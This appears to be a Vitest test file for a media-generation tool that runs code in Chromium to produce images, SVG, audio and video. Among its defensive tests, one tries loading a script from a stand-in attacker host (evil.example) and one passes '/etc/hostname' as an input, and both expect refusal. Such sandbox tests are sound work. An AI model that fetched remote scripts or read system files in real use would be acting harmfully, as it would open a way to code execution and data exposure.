import { existsSync, mkdtempSync, readdirSync, readFileSync, realpathSync, writeFileSync } from "node:fs";
import { rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Browser } from "playwright-core";
import sharp from "sharp";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { FakeClock } from "../../../platform/clock/fake_clock";
import { RealClock } from "../../../platform/clock/real_clock";
import { _int, _num, _slug, MediaCoder } from "./media_coder";

let ws: string;
let coder: MediaCoder;

beforeAll(() => {
  ws = realpathSync(mkdtempSync(join(tmpdir(), "veltaro-coder-")));
  coder = new MediaCoder({ workspaceDir: async () => ws, clock: new RealClock() });
});
afterAll(async () => {
  await coder.close();
  await rm(ws, { recursive: true, force: true });
});

const pathOf = (answer: string) => answer.split("\n")[0].split(" ").slice(1).join(" ");

describe("code_media arguments", () => {
  it.each([
    [4000, 1080, 4000],
    ["1080.5", 1080, 1080],
    [1080.5, 1080, 1080],
    ["wide", 7, 7],
  ])("_int(%j, %i) is %i before clamping", (value, fallback, out) => {
    expect(_int(value, fallback)).toBe(out);
  });

  it("reads numbers and slugs", () => {
    expect(_num("2.5", 6)).toBe(2.5);
    expect(_num("x", 6)).toBe(6);
    expect(_slug("Sunset Poster!", "image")).toBe("sunset-poster");
    expect(["audio", "video", "image"].map((k) => _slug("!!!", k))).toEqual([
      "sound",
      "animation",
      "drawing",
    ]);
    expect(_slug("a".repeat(50), "image")).toHaveLength(40);
  });

  it("refuses empty code and a missing image before running anything", async () => {
    expect(await coder.execute({ kind: "image", code: "  " })).toBe("Error: code is empty.");
    expect(await coder.execute({ kind: "image", code: "x", images: ["gone.png"] })).toBe(
      "Error: image not found: gone.png",
    );
    expect(await coder.execute({ kind: "image", code: "x", images: ["/etc/hostname"] })).toBe(
      "Error: image must be a picture in the workspace: /etc/hostname",
    );
    writeFileSync(join(ws, "fake.png"), "not a picture");
    expect(await coder.execute({ kind: "image", code: "x", images: ["fake.png"] })).toMatch(
      /^Error: could not read image fake\.png \(/,
    );
  });
});

describe("code_media in Chromium", () => {
  const redSquare = "ctx.fillStyle = C.red; ctx.fillRect(0, 0, W, H); console.log('drew', W, H);";

  it("draws a picture of the asked size and colour, the same bytes for the same seeded code", async () => {
    const code = `${redSquare} for (let i = 0; i < 40; i++) { ctx.fillStyle = hsl(rnd(0, 360), 70, 50); ctx.fillRect(rand() * W, noise(i * 0.3) * H, 10, 10); }`;
    const a = await coder.execute({ kind: "image", code, width: 4000, height: 10, name: "Sunset Poster!" });
    expect(a).toMatch(/^IMAGE_SAVED \/.*\/media\/sunset-poster_\d+\.png\nThe image \(2048 x 16\) is shown/);
    expect(a.endsWith("\nconsole: drew 2048 16")).toBe(true);
    const meta = await sharp(pathOf(a)).metadata();
    expect([meta.width, meta.height]).toEqual([2048, 16]);
    const b = await coder.execute({ kind: "image", code, width: 2048, height: 16 });
    expect(readFileSync(pathOf(b))).toEqual(readFileSync(pathOf(a)));
    const { data } = await sharp(
      pathOf(await coder.execute({ kind: "image", code: redSquare, width: 32, height: 32 })),
    )
      .raw()
      .toBuffer({ resolveWithObject: true });
    expect([...data.subarray(0, 3)]).toEqual([0xc2, 0x36, 0x1b]);
  });

  it("renders SVG without a namespace and keeps the source beside the PNG", async () => {
    const answer = await coder.execute({
      kind: "svg",
      code: '<svg viewBox="0 0 10 10"><rect width="10" height="10" fill="#00f"/></svg>',
      width: 64,
      height: 48,
      name: "blue",
    });
    const png = pathOf(answer);
    expect((await sharp(png).metadata()).width).toBe(64);
    expect(readFileSync(png.replace(/\.png$/, ".svg"), "utf8")).toContain("<svg");
  });

  it("makes a WAV sound and refuses a silent one", async () => {
    const answer = await coder.execute({
      kind: "audio",
      code: "osc('sine', note('A4'), 0, 0.5, 0.3); osc('square', 220, 0.2, 0.3, 0.2, rev);",
      duration: 1,
    });
    expect(answer).toMatch(/^AUDIO_SAVED \/.*\/media\/sound_\d+\.wav\nThe sound \(1\.0 s\) is shown/);
    const wav = readFileSync(pathOf(answer));
    expect(wav.subarray(0, 4).toString()).toBe("RIFF");
    expect([wav.readUInt16LE(22), wav.readUInt32LE(24), wav.readUInt32LE(40)]).toEqual([
      2,
      44100,
      44100 * 2 * 2,
    ]);
    const silent = await coder.execute({
      kind: "audio",
      code: "const out = ctx.createGain(); osc('sine', 440, 0, 0.5, 0.3, out);",
      duration: 0.5,
    });
    expect(silent).toMatch(
      /^Error: the code failed: the sound came out silent: nothing reached the output\./,
    );
  });

  it("records a WebM animation", async () => {
    const answer = await coder.execute({
      kind: "video",
      code: "function frame(t, ctx) { ctx.fillStyle = hsl(t * 90, 60, 50); ctx.fillRect(0, 0, W, H); }",
      duration: 0.6,
      width: 64,
      height: 64,
      fps: 10,
    });
    expect(answer).toMatch(/^VIDEO_SAVED \/.*\.webm\nThe animation is shown/);
    expect([...readFileSync(pathOf(answer)).subarray(0, 4)]).toEqual([0x1a, 0x45, 0xdf, 0xa3]);
    expect(await coder.execute({ kind: "video", code: "const x = 1;", duration: 0.2 })).toMatch(
      /^Error: the code failed: define function frame\(t, ctx\) for kind=video/,
    );
  });

  it("loads only allowed libraries, and reports code errors and unknown kinds", async () => {
    const ok = await coder.execute({
      kind: "image",
      code: "await load('https://cdn.jsdelivr.net/npm/d3@7'); console.log(typeof d3.scaleLinear);",
      width: 16,
      height: 16,
    });
    expect(ok).toMatch(/console: function$/);
    const blocked = await coder.execute({
      kind: "image",
      code: "await load('https://evil.example/x.js');",
      width: 16,
      height: 16,
    });
    expect(blocked).toMatch(
      /^Error: the code failed: script failed: https:\/\/evil\.example\/x\.js \(only these libraries can be loaded: d3, chart\.js, tone\)/,
    );
    expect(blocked.endsWith("\nFix the code and call code_media again.")).toBe(true);
    const thrown = await coder.execute({ kind: "image", code: "throw new Error('boom')" });
    expect(thrown).toMatch(/^Error: the code failed: boom @ Error: boom/);
    expect(await coder.execute({ kind: "gif", code: "x" })).toMatch(
      /^Error: the code failed: unknown kind gif/,
    );
  });

  it("reads input images from the workspace and hands them to the code", async () => {
    writeFileSync(
      join(ws, "photo.jpg"),
      await sharp({ create: { width: 5, height: 3, channels: 3, background: "#0f0" } })
        .jpeg()
        .toBuffer(),
    );
    const answer = await coder.execute({
      kind: "image",
      code: "console.log(IMAGES.length, IMAGES[0].width, IMAGES[0].height)",
      images: ["photo.jpg"],
      width: 16,
      height: 16,
    });
    expect(answer).toMatch(/console: 1 5 3$/);
  });

  it("times out a page that never reports, and writes nothing", async () => {
    const clock = new FakeClock();
    const own = realpathSync(mkdtempSync(join(tmpdir(), "veltaro-coder-slow-")));
    const slow = new MediaCoder({ workspaceDir: async () => own, clock });
    try {
      // The page's console line is what the answer must carry: the clock moves once it has come.
      let logged = false;
      const browser = await (slow as unknown as { _browserNow(): Promise<Browser> })._browserNow();
      const newContext = browser.newContext.bind(browser);
      browser.newContext = async (options) => {
        const context = await newContext(options);
        context.on("console", () => {
          logged = true;
        });
        return context;
      };
      const job = slow.execute({
        kind: "image",
        code: "console.log('waiting'); await new Promise(() => {});",
        width: 16,
        height: 16,
      });
      await expect.poll(() => logged, { timeout: 60_000, message: "the page's console line" }).toBe(true);
      await clock.advance(45_000);
      expect(await job).toBe(
        "Error: the code failed: timed out after 45s (make the code lighter)\nconsole: waiting\nFix the code and call code_media again.",
      );
      expect(existsSync(join(own, "media")) ? readdirSync(join(own, "media")) : []).toEqual([]);
    } finally {
      await slow.close();
      await rm(own, { recursive: true, force: true });
    }
  });
});
